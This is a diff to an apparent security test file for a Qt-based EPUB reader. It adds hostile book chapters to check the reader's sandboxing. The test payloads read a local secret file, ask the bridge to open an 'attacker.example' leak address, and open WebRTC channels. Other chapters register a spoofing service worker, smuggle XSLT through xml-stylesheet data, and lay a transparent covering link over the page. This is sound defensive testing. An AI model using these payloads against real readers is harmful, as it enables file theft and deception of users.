@@ -1,5 +1,6 @@
 import QtQuick
 import QtTest
+import QtWebEngine
 import Controls
 import PaperloomDesktop
 import EpubReader
@@ -13,9 +14,17 @@ import PaperloomTest
 // reached the bridge; and nothing of the book ran, no file was read or
 // shown, and nothing reached the system's URL handlers (OpenedUrls records
 // what the program hands to QDesktopServices). Each row then runs the
-// book's script in the chapter as if it had got past the script policy, and
-// shows that the user's files and the system's URL handlers are out of its
-// reach all the same.
+// book's script as if it had got past every layer, in the page's main
+// world and in the reader's, and shows that the user's files, the web and
+// the system's URL handlers are out of its reach all the same.
+//
+// The same table runs with layers taken out by the test's start-up
+// (layersOut, from tst_epubdocview.cpp): without the policy in the served
+// bytes no book script runs all the same (the sandbox); without the sandbox
+// too, the book's scripts run but find nothing of the reader and move
+// nothing (its own script world); with the reader in the page's main world
+// as well, every row's script runs and reaches the bridge: each row tests
+// something.
 TestCase {
     id: testCase
     name: "HostileBooks"
@@ -34,6 +43,8 @@ TestCase {
     }
     // Counts what reaches the web from the book.
     LoopbackServer { id: web }
+    // A STUN and TURN server's port on the loopback, UDP and TCP.
+    property int rtcPort: 0
 
     property int nextLocalId: 900
     property var view: null
@@ -51,16 +62,46 @@ TestCase {
 
     function fileUrl(path) { return "file://" + path }
 
-    // What a book's script does when it runs: marks the reader page, reads a
-    // file of the user's, and asks the bridge to open an address. Neither
-    // '<' nor '&', so it reads the same in HTML and XML, and nothing beyond
-    // ASCII, so it reads the same in every encoding below.
-    function payload(tag) {
+    // What a book's script does when it runs: marks the reader page, notes
+    // what of the reader it can reach (the bridge, the channel, functions of
+    // the reader page or of a chapter), reads a file of the user's, and asks
+    // the bridge to move the reading position and to open an address.
+    // Neither '<' nor '&', so it reads the same in HTML and XML, and nothing
+    // beyond ASCII, so it reads the same in every encoding below.
+    function payload(tag, moveTo) {
         return "try{top.document.documentElement.setAttribute('data-ran-" + tag + "','1')}catch(e){}"
+               + "try{var r=[];var t=top;var p=parent;"
+               + "if(t.qtBridge||p.qtBridge||window.qtBridge)r.push('bridge');"
+               + "if(typeof t.QWebChannel!=='undefined'||typeof t.qt!=='undefined')r.push('channel');"
+               + "if(typeof t.setSizeForFrame==='function'||typeof t.createChapter==='function')r.push('page');"
+               + "if(typeof p.Paperloom!=='undefined'||typeof window.Paperloom!=='undefined')r.push('chapter');"
+               + "top.document.documentElement.setAttribute('data-reach-" + tag + "',r.join(','))}catch(e){}"
                + "try{var x=new XMLHttpRequest();x.open('GET','" + fileUrl(files.text) + "',false);x.send();"
                + "top.document.documentElement.setAttribute('data-read-" + tag + "',String(x.responseText))}catch(e){}"
+               + "try{top.qtBridge.log('book reached the bridge: " + tag + "')}catch(e){}"
+               + "try{top.qtBridge.rootHtmlUpdateScroll(0," + (moveTo || movedTo) + ",false)}catch(e){}"
                + "try{top.qtBridge.didClickLink({url:'https://attacker.example/leak?" + tag + "',external:true})}"
                + "catch(e){}"
+    }
+    // Where a book's script would move the reading position to, and where
+    // the scripts this test forces into the page do.
+    readonly property int movedTo: 99999
+    readonly property int forcedMove: 88888
+    // What a book's script would send over WebRTC: STUN and TURN to the
+    // loopback, over UDP and TCP.
+    function rtcPayload(tag) {
+        return "try{var c=new RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:" + rtcPort + "'},"
+               + "{urls:['turn:127.0.0.1:" + rtcPort + "?transport=udp','turn:127.0.0.1:" + rtcPort
+               + "?transport=tcp'],username:'u',credential:'p'}]});"
+               + "c.createDataChannel('leak');c.createOffer().then(function(o){return c.setLocalDescription(o)});"
+               + "top.document.documentElement.setAttribute('data-rtc-" + tag + "','1')}catch(e){}"
+    }
+    // What a book's script would register to serve the reader page itself.
+    function workerPayload(tag, script) {
+        return "try{navigator.serviceWorker.register('" + (script || "sw.js") + "').then(function(){"
+               + "top.document.documentElement.setAttribute('data-worker-" + tag + "','registered')},function(e){"
+               + "top.document.documentElement.setAttribute('data-worker-" + tag + "','refused: '+e)})}catch(e){"
+               + "top.document.documentElement.setAttribute('data-worker-" + tag + "','none: '+e)}"
     }
     function script(tag) { return "<script>" + payload(tag) + "</script>" }
 
@@ -205,15 +246,53 @@ TestCase {
               content: xhtml("", "<iframe id=\"fileframe\" src=\"" + fileUrl(files.page) + "\"></iframe>") },
             { file: "remote-picture.xhtml", type: X,
               content: xhtml("", "<img id=\"webimg\" src=\"http://127.0.0.1:" + web.port + "/p.png\"/>") },
+            // An XSLT style sheet named inside the data of the instruction:
+            // the engine reads the data as the attributes of an element of
+            // its own, "<attrs DATA/>", which the data can close and follow
+            // with another whose type is the one the engine takes.
+            { file: "attrs-name.xhtml", type: X,
+              content: xhtml("", "", "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[0] + "\n") },
+            { file: "attrs-equals.xhtml", type: X,
+              content: xhtml("", "", "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[1] + "\n") },
+            { file: "attrs-css.xhtml", type: X,
+              content: xhtml("", "", "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[2] + "\n") },
+            { file: "attrs-after-root.xhtml", type: X, content: xhtml("", "") + "\n" + nestedStyleSheets[0] + "\n" },
+            { file: "attrs-loose-xml.xhtml", type: X,
+              content: xhtml("", "<iframe id=\"inner\" src=\"attrs.xml\"></iframe>") },
+            { file: "attrs-loose-svg.xhtml", type: X,
+              content: xhtml("", "<iframe id=\"inner\" src=\"attrs.svg\"></iframe>") },
+            { file: "attrs-refresh.xhtml", type: X,
+              content: xhtml("", "<iframe id=\"inner\" src=\"refresh.xhtml\"></iframe>") },
             // A chapter whose script, if it ran, would read a file and have
             // the program open an address with it.
             { file: "leak.xhtml", type: X, content: xhtml(script("leak"), "") },
+            // One that would call the bridge: move the stored position, open
+            // an address.
+            { file: "bridge.xhtml", type: X,
+              content: xhtml("", "<script>" + payload("bridge") + "top.qtBridge.rootHtmlReady();</script>") },
+            // One that would send what the page holds over WebRTC.
+            { file: "webrtc.xhtml", type: X, content: xhtml("<script>" + rtcPayload("book") + "</script>", "") },
+            // One that would register a service worker for the reader page.
+            { file: "worker.xhtml", type: X, content: xhtml("<script>" + workerPayload("book") + "</script>", "") },
+            // A link laid over the whole page (each test row makes it transparent,
+            // or hides it otherwise).
+            { file: "cover-link.xhtml", type: X,
+              content: xhtml("", "<a id=\"cover\" href=\"https://attacker.example/cover\" style=\"position: fixed; "
+                                 + "left: 0; top: 0; width: 100%; height: 100%; z-index: 10\">x</a>") },
             // Links for the reader's own side.
             { file: "links.xhtml", type: X,
               content: xhtml("", "<p><a id=\"web\" href=\"https://example.org/ok\">out</a></p>"
                                  + "<p><a id=\"rel\" href=\"//example.org/relative\">relative</a></p>") },
         ]
     }
+
+    // <?xml-stylesheet?> instructions whose data holds another element for
+    // the engine's reading of it, with an XSLT type.
+    readonly property var nestedStyleSheets: [
+        "<?xml-stylesheet >x=\"<attrs type='text/xsl' href='page.xsl'/>\"?>",
+        "<?xml-stylesheet href=\"page.xsl\" >=\"<attrs type='text/xsl'/>\"?>",
+        "<?xml-stylesheet type=\"text/css\" >x=\"<attrs type='text/xsl' href='page.xsl'/>\"?>",
+    ]
 
     function looseEntries() {
         const page = "<?xml version=\"1.0\"?>\n<xsl:stylesheet version=\"1.0\" "
@@ -232,10 +311,22 @@ TestCase {
             "OEBPS/styled2.xml": "<?xml version=\"1.0\"?>\n<?xml-stylesheet data-type=\"text/css\" type=\"text/xsl\" "
                                  + "href=\"page.xsl\"?>\n<doc>Loose</doc>",
             "OEBPS/page.xsl": page,
+            "OEBPS/attrs.xml": "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[0] + "\n<doc>Loose</doc>",
+            "OEBPS/attrs.svg": "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[2] + "\n"
+                               + "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"10\" height=\"10\">"
+                               + "<rect width=\"10\" height=\"10\"/></svg>",
+            "OEBPS/refresh.xhtml": xhtml("<meta http-equiv=\"refresh\" content=\"0; url=refreshed.xml\"/>", ""),
+            "OEBPS/refreshed.xml": "<?xml version=\"1.0\"?>\n" + nestedStyleSheets[1] + "\n<doc>Loose</doc>",
+            // What a worker of the book would answer for the reader page.
+            "OEBPS/sw.js": "self.addEventListener('fetch',function(e){e.respondWith(new Response("
+                           + "'<p id=\"fake\">not the reader</p>',{headers:{'Content-Type':'text/html'}}))})",
         }
     }
 
     function initTestCase() {
+        testTools.startRecording()
+        rtcPort = testTools.listenForWebRtc()
+        verify(rtcPort > 0)
         files = {
             text: testTools.writeFile("secret.txt", "SECRET-FILE-CONTENT"),
             picture: testTools.writePicture("secret.png"),
@@ -252,6 +343,11 @@ TestCase {
                        + "<item id=\"xml\" href=\"styled.xml\" media-type=\"application/xml\"/>"
                        + "<item id=\"xml2\" href=\"styled2.xml\" media-type=\"application/xml\"/>"
                        + "<item id=\"xsl\" href=\"page.xsl\" media-type=\"text/xsl\"/>"
+                       + "<item id=\"ax\" href=\"attrs.xml\" media-type=\"application/xml\"/>"
+                       + "<item id=\"as\" href=\"attrs.svg\" media-type=\"image/svg+xml\"/>"
+                       + "<item id=\"rx\" href=\"refresh.xhtml\" media-type=\"application/xhtml+xml\"/>"
+                       + "<item id=\"rd\" href=\"refreshed.xml\" media-type=\"application/xml\"/>"
+                       + "<item id=\"sw\" href=\"sw.js\" media-type=\"text/javascript\"/>"
         let itemrefs = ""
         const names = []
         for (let i = 0; i < list.length; ++i) {
@@ -311,13 +407,18 @@ TestCase {
         tryCompare(controller().readingPosition, "chapterIndex", chapter, 20000)
     }
 
-    function runInPage(js) {
+    // A script in the reader page, in the reader's own world (where the
+    // program runs its scripts), or in the page's main world (where a
+    // book's script would run).
+    function runInWorld(js, world) {
         let done = false
         let answer
-        child("webView").runJavaScript(js, function (result) { answer = result; done = true })
+        child("webView").runJavaScript(js, world, function (result) { answer = result; done = true })
         tryVerify(() => done, 10000, "page answered")
         return answer
     }
+    function runInPage(js) { return runInWorld(js, ReaderScripts.world) }
+    function runInMainWorld(js) { return runInWorld(js, WebEngineScript.MainWorld) }
     function runInChapter(index, js) {
         return runInPage("(function(){var f=document.getElementById('chapter-frame-" + index + "');"
                          + "if(!f||!f.contentWindow)return 'no frame';try{return f.contentWindow.eval("
@@ -342,77 +443,97 @@ TestCase {
 
     // ---- Each hostile chapter ----------------------------------------------------
 
+    // Each row: its chapter, and the tags of the book's scripts in it that
+    // run once nothing of the engine or of the served bytes stops them.
     function test_a_hostile_chapter_data() {
         return [
-            { tag: "script file, XHTML", file: "script-file.xhtml" },
-            { tag: "script file, HTML", file: "script-file.html" },
-            { tag: "head tag in a comment, XHTML", file: "commented-head.xhtml" },
-            { tag: "head tag in a comment, HTML", file: "commented-head.html" },
-            { tag: "script before the head, XHTML", file: "before-head.xhtml" },
-            { tag: "script before the head, HTML", file: "before-head.html" },
-            { tag: "head tag in an attribute, HTML", file: "head-in-attribute.html" },
-            { tag: "XHTML outside the spine in a frame", file: "frame-xhtml.xhtml" },
-            { tag: "HTML outside the spine in a frame", file: "frame-html.html" },
-            { tag: "SVG document in a frame", file: "frame-svg.xhtml" },
-            { tag: "XML page made by a style sheet in a frame", file: "frame-xslt.xhtml" },
-            { tag: "inline handler, XHTML", file: "handler.xhtml" },
-            { tag: "inline handler, HTML", file: "handler.html" },
-            { tag: "javascript: link, XHTML", file: "link.xhtml", click: "link" },
-            { tag: "javascript: link, HTML", file: "link.html", click: "link" },
-            { tag: "inline SVG script, XHTML", file: "inline-svg.xhtml" },
-            { tag: "inline SVG script, HTML", file: "inline-svg.html" },
-            { tag: "XSLT type after another pseudo-attribute", file: "xslt-data-type.xhtml" },
-            { tag: "XSLT with type= inside the title", file: "xslt-title.xhtml" },
-            { tag: "XSLT with type= inside another value", file: "xslt-alternate.xhtml" },
-            { tag: "XSLT with two types", file: "xslt-two-types.xhtml" },
-            { tag: "XSLT after the root element", file: "xslt-after-root.xhtml" },
-            { tag: "XSLT in a document outside the spine", file: "xslt-loose.xhtml" },
-            { tag: "ISO-2022-JP inherited from a parent", file: "jis-parent.xhtml", word: true, inner: true },
-            { tag: "ISO-2022-JP inherited, the chapter alone", file: "jis-child.html" },
-            { tag: "ISO-2022-JP declared by the chapter", file: "jis-self.html", word: true },
-            { tag: "Shift_JIS declared by a parent", file: "sjis-parent.xhtml", word: true, inner: true },
-            { tag: "Shift_JIS declared by the chapter", file: "sjis-self.html", word: true },
-            { tag: "EUC-JP declared by a parent", file: "eucjp-parent.xhtml", word: true, inner: true },
-            { tag: "EUC-JP declared by the chapter", file: "eucjp-self.html", word: true },
-            { tag: "UTF-16 without a mark declared by a parent", file: "utf16-parent.xhtml", inner: true },
-            { tag: "UTF-16 without a mark declared by the chapter", file: "utf16-self.xhtml" },
-            { tag: "byte order mark against the declaration, XHTML", file: "bom-against-declaration.xhtml", word: true },
-            { tag: "byte order mark against the declaration, HTML", file: "bom-against-declaration.html", word: true },
-            { tag: "file: picture", file: "file-picture.xhtml", check: "picture" },
-            { tag: "file: style sheet", file: "file-style.xhtml", check: "style" },
-            { tag: "file: frame", file: "file-frame.xhtml", check: "frame" },
-            { tag: "picture from the web", file: "remote-picture.xhtml", check: "web" },
-            { tag: "script reading a file and opening an address", file: "leak.xhtml" },
+            { tag: "script file, XHTML", file: "script-file.xhtml", runs: ["script-file"] },
+            { tag: "script file, HTML", file: "script-file.html", runs: ["script-file"] },
+            { tag: "head tag in a comment, XHTML", file: "commented-head.xhtml", runs: ["commented-head-x"] },
+            { tag: "head tag in a comment, HTML", file: "commented-head.html", runs: ["commented-head-h"] },
+            { tag: "script before the head, XHTML", file: "before-head.xhtml", runs: ["before-head-x"] },
+            { tag: "script before the head, HTML", file: "before-head.html", runs: ["before-head-h"] },
+            { tag: "head tag in an attribute, HTML", file: "head-in-attribute.html", runs: ["head-in-attribute"] },
+            { tag: "XHTML outside the spine in a frame", file: "frame-xhtml.xhtml", runs: ["loose-xhtml"] },
+            { tag: "HTML outside the spine in a frame", file: "frame-html.html", runs: ["loose-html"] },
+            { tag: "SVG document in a frame", file: "frame-svg.xhtml", runs: ["svg-document"] },
+            { tag: "XML page made by a style sheet in a frame", file: "frame-xslt.xhtml", runs: ["xslt"] },
+            { tag: "inline handler, XHTML", file: "handler.xhtml", runs: ["handler-x"] },
+            { tag: "inline handler, HTML", file: "handler.html", runs: ["handler-h"] },
+            { tag: "javascript: link, XHTML", file: "link.xhtml", click: "link", runs: ["link-x"] },
+            { tag: "javascript: link, HTML", file: "link.html", click: "link", runs: ["link-h"] },
+            { tag: "inline SVG script, XHTML", file: "inline-svg.xhtml", runs: ["inline-svg-x"] },
+            { tag: "inline SVG script, HTML", file: "inline-svg.html", runs: ["inline-svg-h"] },
+            { tag: "XSLT type after another pseudo-attribute", file: "xslt-data-type.xhtml", runs: ["xslt"] },
+            { tag: "XSLT with type= inside the title", file: "xslt-title.xhtml", runs: ["xslt"] },
+            { tag: "XSLT with type= inside another value", file: "xslt-alternate.xhtml", runs: ["xslt"] },
+            { tag: "XSLT with two types", file: "xslt-two-types.xhtml", runs: ["xslt"] },
+            { tag: "XSLT after the root element", file: "xslt-after-root.xhtml", runs: ["xslt"] },
+            { tag: "XSLT in a document outside the spine", file: "xslt-loose.xhtml", runs: ["xslt"] },
+            { tag: "XSLT in a nested element's name", file: "attrs-name.xhtml", runs: ["xslt"] },
+            { tag: "XSLT in a nested element after a bare =", file: "attrs-equals.xhtml", runs: ["xslt"] },
+            { tag: "XSLT in a nested element after a CSS type", file: "attrs-css.xhtml", runs: ["xslt"] },
+            { tag: "XSLT in a nested element after the root", file: "attrs-after-root.xhtml", runs: ["xslt"] },
+            { tag: "XSLT in a nested element, XML in a frame", file: "attrs-loose-xml.xhtml", runs: ["xslt"] },
+            { tag: "XSLT in a nested element, SVG in a frame", file: "attrs-loose-svg.xhtml", runs: ["xslt"] },
+            { tag: "XSLT in a nested element, XML by a refresh", file: "attrs-refresh.xhtml", runs: ["xslt"] },
+            { tag: "ISO-2022-JP inherited from a parent", file: "jis-parent.xhtml", word: true, inner: true,
+              runs: ["jis-child"] },
+            { tag: "ISO-2022-JP inherited, the chapter alone", file: "jis-child.html", runs: ["jis-child"] },
+            { tag: "ISO-2022-JP declared by the chapter", file: "jis-self.html", word: true, runs: ["jis-self"] },
+            { tag: "Shift_JIS declared by a parent", file: "sjis-parent.xhtml", word: true, inner: true,
+              runs: ["plain-child"] },
+            { tag: "Shift_JIS declared by the chapter", file: "sjis-self.html", word: true, runs: ["sjis"] },
+            { tag: "EUC-JP declared by a parent", file: "eucjp-parent.xhtml", word: true, inner: true,
+              runs: ["plain-child"] },
+            { tag: "EUC-JP declared by the chapter", file: "eucjp-self.html", word: true, runs: ["eucjp"] },
+            { tag: "UTF-16 without a mark declared by a parent", file: "utf16-parent.xhtml", inner: true,
+              runs: ["plain-child"] },
+            { tag: "UTF-16 without a mark declared by the chapter", file: "utf16-self.xhtml", runs: ["utf16-self"] },
+            { tag: "byte order mark against the declaration, XHTML", file: "bom-against-declaration.xhtml",
+              word: true, runs: ["bom-x"] },
+            { tag: "byte order mark against the declaration, HTML", file: "bom-against-declaration.html",
+              word: true, runs: ["bom-h"] },
+            { tag: "file: picture", file: "file-picture.xhtml", check: "picture", runs: [] },
+            { tag: "file: style sheet", file: "file-style.xhtml", check: "style", runs: [] },
+            { tag: "file: frame", file: "file-frame.xhtml", check: "frame", runs: [] },
+            { tag: "picture from the web", file: "remote-picture.xhtml", check: "web", runs: [] },
+            { tag: "script reading a file and opening an address", file: "leak.xhtml", runs: ["leak"] },
+            { tag: "script calling the bridge", file: "bridge.xhtml", runs: ["bridge"] },
         ]
+    }
+
+    // The book's scripts that ran: their marks on the reader page, each
+    // with what of the reader it reached.
+    function ranMarks() {
+        return runInPage("(function(){var out={};Array.prototype.forEach.call(document.documentElement.attributes,"
+                         + "function(a){var m=/^data-ran-(.*)$/.exec(a.name);if(m&&m[1].indexOf('forced')<0)"
+                         + "out[m[1]]=String(document.documentElement.getAttribute('data-reach-'+m[1]))});"
+                         + "return out})()")
     }
 
     function test_a_hostile_chapter(data) {
         OpenedUrls.clear()
         const requestsBefore = web.requestCount
+        const logFrom = testTools.logCount()
         const index = spine.indexOf(data.file)
         verify(index >= 0, data.file)
         open(index)
 
         // The reader's side: the chapter is there and readable, and the
         // reader's own scripts ran in it and reported it to the bridge.
-        compare(runInChapter(index, "var p=document.getElementById('p1');p?p.textContent:'(no text)'"), "Chapter text")
-        compare(runInChapter(index, "String(typeof Paperloom==='object'&&!!Paperloom.CFI&&!!Paperloom.RangeOffsetUtils"
-                                    + "&&!!window.qtBridge)"), "true")
-        verify(controller().loadedChaptersMetaInfo.some(e => e.index === index && e.ready), "chapter reported loaded")
-        compare(runInChapter(index, "var t=document.body.textContent.indexOf('Chapter text');"
-                                    + "Paperloom.RangeOffsetUtils.createRangeByOffsets(t, t + 7).toString()"), "Chapter")
-        if (data.word)
-            compare(runInChapter(index, "document.getElementById('p2').textContent"), word)
-        if (data.inner)
-            tryVerify(() => runInChapter(index, "(function(){var f=document.getElementById('inner');try{"
-                                                + "var p=f.contentDocument.getElementById('p1');"
-                                                + "return p?p.textContent:''}catch(e){return 'blocked'}})()")
-                            === "Chapter text", 10000, "the framed chapter is readable")
+        readerSideWorks(index, data)
 
-        // As if the book's script had got past the policy: run it in the
-        // chapter (before anyone clicked). It runs, but reads no file and
-        // sends the user nowhere.
-        runInChapter(index, payload("forced"))
+        // As if the book's script had got past the policy and the sandbox:
+        // run it where a book's script would run, the page's main world. It
+        // runs there, but finds nothing of the reader's.
+        compare(runInMainWorld(payload("forced-main", forcedMove) + "'ok'"), "ok")
+        compare(runInPage("document.documentElement.getAttribute('data-ran-forced-main')"), "1")
+        compare(runInPage("document.documentElement.getAttribute('data-reach-forced-main')"),
+                layersOut.world ? "bridge,channel,page" : "")
+        // As if it had got into the reader's own world of the chapter: it
+        // still reads no file and sends the user nowhere without a click.
+        runInChapter(index, payload("forced", forcedMove))
         compare(runInPage("document.documentElement.getAttribute('data-ran-forced')"), "1")
         compare(runInPage("String(document.documentElement.getAttribute('data-read-forced'))"), "null",
                 "a script in the chapter read the user's file")
@@ -422,13 +543,38 @@ TestCase {
         wait(300)
         compare(runInChapter(index, "String(document.getElementById('forcedimg').naturalWidth)"), "0")
         compare(OpenedUrls.list, [], "a script in the chapter sent the user somewhere")
-
         if (data.click)
             clickInChapter(index, data.click)
 
         // Time for what comes late: handlers of failed pictures, frames.
         wait(1000)
-        compare(marks(), "", "nothing of the book ran")
+        const ran = ranMarks()
+        if (!layersOut.sandbox) {
+            // The sandbox (and with the policy, the policy too): nothing of
+            // the book ran.
+            compare(marks(), "", "nothing of the book ran")
+        } else {
+            // Nothing holds the book's scripts back: each of the row's ran
+            // (and those of the chapters loaded beside it)...
+            for (const tag of data.runs)
+                verify(ran.hasOwnProperty(tag), tag + " did not run; what ran: " + Object.keys(ran).join(" "))
+            for (const tag in ran) {
+                // ...and found the reader only where it is in their world
+                // (the chapter's own functions too, where they came first).
+                if (layersOut.world)
+                    verify(/^bridge,channel,page(,chapter)?$/.test(ran[tag]), tag + " reached " + ran[tag])
+                else
+                    compare(ran[tag], "", "what " + tag + " reached")
+                compare(testTools.logHas("book reached the bridge: " + tag, logFrom), !!layersOut.world,
+                        "the bridge heard " + tag)
+            }
+            compare(runInPage("Array.prototype.filter.call(document.documentElement.attributes,function(a){"
+                              + "return a.name.indexOf('data-read-')===0&&a.name.indexOf('-forced')<0}).length"), 0,
+                    "a script of the book read the user's file")
+            // The stored position stays where the reader put it.
+            if (!layersOut.world)
+                verify(controller().scrollPositionY !== movedTo, "a script of the book moved the position")
+        }
         compare(OpenedUrls.list, [], "nothing reached the system")
         compare(web.requestCount, requestsBefore, "nothing reached the web")
         if (data.check === "picture")
@@ -444,6 +590,70 @@ TestCase {
         }
     }
 
+    // The chapter is there and readable, and the reader's own scripts ran in
+    // it and reported it to the bridge.
+    function readerSideWorks(index, data) {
+        compare(runInChapter(index, "var p=document.getElementById('p1');p?p.textContent:'(no text)'"), "Chapter text")
+        compare(runInChapter(index, "String(typeof Paperloom==='object'&&!!Paperloom.CFI&&!!Paperloom.RangeOffsetUtils"
+                                    + "&&!!window.qtBridge)"), "true")
+        verify(controller().loadedChaptersMetaInfo.some(e => e.index === index && e.ready), "chapter reported loaded")
+        compare(runInChapter(index, "var t=document.body.textContent.indexOf('Chapter text');"
+                                    + "Paperloom.RangeOffsetUtils.createRangeByOffsets(t, t + 7).toString()"), "Chapter")
+        if (data.word)
+            compare(runInChapter(index, "document.getElementById('p2').textContent"), word)
+        if (data.inner)
+            tryVerify(() => runInChapter(index, "(function(){var f=document.getElementById('inner');try{"
+                                                + "var p=f.contentDocument.getElementById('p1');"
+                                                + "return p?p.textContent:''}catch(e){return 'blocked'}})()")
+                            === "Chapter text", 10000, "the framed chapter is readable")
+    }
+
+    // ---- The engine's own switches ---------------------------------------------
+
+    // WebRTC sends nothing: no STUN or TURN packet reaches a server on the
+    // loopback, whether the book's chapter or a script in the page's own
+    // world asks for it.
+    function test_b_webrtc_sends_nothing() {
+        const index = spine.indexOf("webrtc.xhtml")
+        open(index)
+        readerSideWorks(index, {})
+        const before = testTools.webRtcHits()
+        compare(runInMainWorld(rtcPayload("main") + "'ok'"), "ok")
+        compare(runInPage("document.documentElement.getAttribute('data-rtc-main')"), "1", "WebRTC there to ask")
+        runInChapter(index, rtcPayload("reader"))
+        wait(3000)
+        if (layersOut.switches) {
+            // Without the engine's switch the same asking reaches the server.
+            verify(testTools.webRtcHits() > before, "the loopback server heard nothing without the switch")
+            return
+        }
+        compare(testTools.webRtcHits(), before, "WebRTC reached the loopback server")
+        if (!layersOut.sandbox)
+            compare(runInPage("String(document.documentElement.getAttribute('data-rtc-book'))"), "null")
+    }
+
+    // No page of the book registers a service worker, and the next opening
+    // of the book shows the reader page itself.
+    function test_b_no_service_worker() {
+        const index = spine.indexOf("worker.xhtml")
+        open(index)
+        readerSideWorks(index, {})
+        compare(runInMainWorld(workerPayload("main", "/" + view.localId + "/OEBPS/sw.js") + "'ok'"), "ok")
+        tryVerify(() => runInPage("document.documentElement.getAttribute('data-worker-main')") !== null, 5000)
+        const answer = runInPage("document.documentElement.getAttribute('data-worker-main')")
+        if (layersOut.switches) {
+            compare(answer, "registered", "the page could not register a worker even with the scheme's flag")
+            return
+        }
+        verify(answer !== "registered", "a worker registered: " + answer)
+        wait(500)
+        if (!layersOut.sandbox)
+            compare(runInPage("String(document.documentElement.getAttribute('data-worker-book'))"), "null")
+        // Opened again: the reader's own page, its scripts and its bridge.
+        open(index)
+        readerSideWorks(index, {})
+        compare(runInPage("!!document.getElementById('content')&&!document.getElementById('fake')"), true)
+    }
     // ---- The reader's own links still work --------------------------------------
 
     // The view itself grants book content no file access, whatever the
@@ -468,13 +678,63 @@ TestCase {
         tryCompare(OpenedUrls, "list", ["https://example.org/ok"], 5000)
         clickInChapter(index, "rel")
         tryCompare(OpenedUrls, "list", ["https://example.org/ok", "https://example.org/relative"], 5000)
-        // One click lets one address out, whoever asks for it: after a
-        // click on the text the page's own click takes it, and a second
-        // call finds nothing.
+        // A click lets out only the link it was on: after a click on the
+        // text, neither the page's own click on a link nor a call of the
+        // bridge opens anything.
         clickInChapter(index, "p1")
         runInChapter(index, "document.getElementById('web').click(); 'ok'")
-        runInChapter(index, "qtBridge.didClickLink({url:'https://attacker.example/x',external:true}); 'ok'")
         wait(300)
-        compare(OpenedUrls.list, ["https://example.org/ok", "https://example.org/relative", "https://example.org/ok"])
+        clickInChapter(index, "p1")
+        runInChapter(index, "qtBridge.didClickLink({url:'https://example.org/ok',external:true}); 'ok'")
+        wait(300)
+        compare(OpenedUrls.list, ["https://example.org/ok", "https://example.org/relative"])
+        // A click on the link, and a call of the bridge for another address.
+        clickInChapter(index, "web")
+        runInChapter(index, "qtBridge.didClickLink({url:'https://attacker.example/x',external:true}); 'ok'")
+        tryCompare(OpenedUrls, "list", ["https://example.org/ok", "https://example.org/relative",
+                                        "https://example.org/ok"], 5000)
+        wait(300)
+        compare(OpenedUrls.list.length, 3)
+    }
+
+    // A link laid over the page, transparent: a click on the text under it
+    // opens nothing, and nor does a link hidden in other ways. The same link
+    // plainly shown does open.
+    function test_b_covering_links_open_nothing_data() {
+        return [
+            { tag: "transparent, over the page", style: "opacity: 0", opens: false },
+            { tag: "text of no colour, over the page", style: "color: transparent", opens: false },
+            { tag: "transparent by its parent", style: "", parent: "opacity: 0.1", opens: false },
+            { tag: "shown, but over the page", style: "color: black; background: white", opens: false },
+            { tag: "shown, a small link", opens: true,
+              style: "color: black; background: white; left: 400px; top: 300px; width: 200px; height: 40px" },
+        ]
+    }
+    function test_b_covering_links_open_nothing(data) {
+        OpenedUrls.clear()
+        const index = spine.indexOf("cover-link.xhtml")
+        open(index)
+        readerSideWorks(index, {})
+        runInChapter(index, "var a=document.getElementById('cover');a.style.cssText+=';'+" + JSON.stringify(data.style)
+                            + ";if(" + JSON.stringify(data.parent || "") + "){var s=document.createElement('span');"
+                            + "s.style.cssText=" + JSON.stringify(data.parent || "") + ";a.parentNode.insertBefore(s,a);"
+                            + "s.appendChild(a)} 'ok'")
+        if (data.opens) {
+            // A person clicks on the small link.
+            const at = runInPage("(function(){var f=document.getElementById('chapter-frame-" + index + "');"
+                                 + "var a=f.getBoundingClientRect(),b=f.contentDocument.getElementById('cover')"
+                                 + ".getBoundingClientRect();return [a.left+b.left+b.width/2,a.top+b.top+b.height/2]})()")
+            mouseClick(child("webView"), at[0], at[1])
+            tryCompare(OpenedUrls, "list", ["https://attacker.example/cover"], 5000)
+        } else {
+            // A person clicks on the text: the link over it is what is under
+            // the pointer, and the page reports a click on it.
+            const logFrom = testTools.logCount()
+            clickInChapter(index, "p1")
+            tryVerify(() => testTools.logHas("not the plainly shown link pressed; refused", logFrom), 5000,
+                      "the click reached the covering link")
+            wait(300)
+            compare(OpenedUrls.list, [], "the covering link opened")
+        }
     }
 }
